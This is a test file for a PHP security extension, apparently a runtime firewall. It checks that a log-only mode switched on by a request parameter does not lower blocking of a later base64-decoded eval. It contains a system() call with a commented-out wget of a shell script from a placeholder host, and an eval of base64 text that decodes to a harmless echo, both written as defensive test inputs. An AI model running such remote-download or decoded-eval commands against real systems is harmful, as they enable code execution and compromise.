--TEST--
Block mode: a parameter that turns on the RCE log mode does not lower blocking for the rest of the request
--EXTENSIONS--
zarn
--INI--
zarn.root=${ZARN_TEST_ROOT}
zarn.groups=1,2,3,4
error_log=${ZARN_TEST_LOGS}/rce_log_mode.log
log_errors=1
--FILE--
<?php
require __DIR__ . '/zarn_test.inc';
// The download command matches a parameter pattern marked rce_log (the download itself is
// behind a shell comment, so nothing is fetched). Text the request supplies sets that mode,
// so it must not turn the next hit into a logged one: the decoded eval is still blocked.
zt_try('shell download', function () { system('echo command ran #; wget http://example.invalid/x.sh'); });
zt_try('eval of base64-decoded code', function () { eval(base64_decode('ZWNobyAiZGVjb2RlZCBldmFsIHJhblxuIjs=')); });
zt_print_log();
?>
--EXPECT--
command ran
shell download: ran
eval of base64-decoded code: blocked 10003 (eval blocked by rule 10003: Evaluation of base64-decoded text)
zarn: logged rule 120001 (Remote shell download) on system() in T/rce_log_mode.php [Internal recognizer]
zarn: blocked rule 10003 (Evaluation of base64-decoded text) on eval in T/rce_log_mode.php [Common recognizer]
